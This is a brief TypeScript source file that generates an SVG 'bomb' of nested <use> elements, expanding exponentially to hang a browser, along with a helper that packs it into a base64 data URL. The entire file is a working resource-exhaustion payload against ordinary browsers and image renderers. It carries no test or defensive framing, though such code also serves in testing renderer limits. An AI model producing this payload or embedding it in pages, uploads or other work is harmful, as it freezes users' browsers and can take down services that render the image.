/**
 * An SVG picture of `levels` levels of ten `<use>` each: 10^levels paths drawn from a few
 * hundred bytes, enough to hold a browser's page for minutes.
 */
export function svgBomb(levels: number): string {
  let defs = '<path id="l0" d="M0 0h1v1z"/>';
  for (let level = 1; level <= levels; level++) {
    defs += `<g id="l${level}">${`<use href="#l${level - 1}"/>`.repeat(10)}</g>`;
  }
  return `<svg xmlns="http://www.w3.org/2000/svg" width="400" height="400"><defs>${defs}</defs><use href="#l${levels}"/></svg>`;
}

export const svgBombDataUrl = (levels: number) =>
  `data:image/svg+xml;base64,${Buffer.from(svgBomb(levels)).toString("base64")}`;
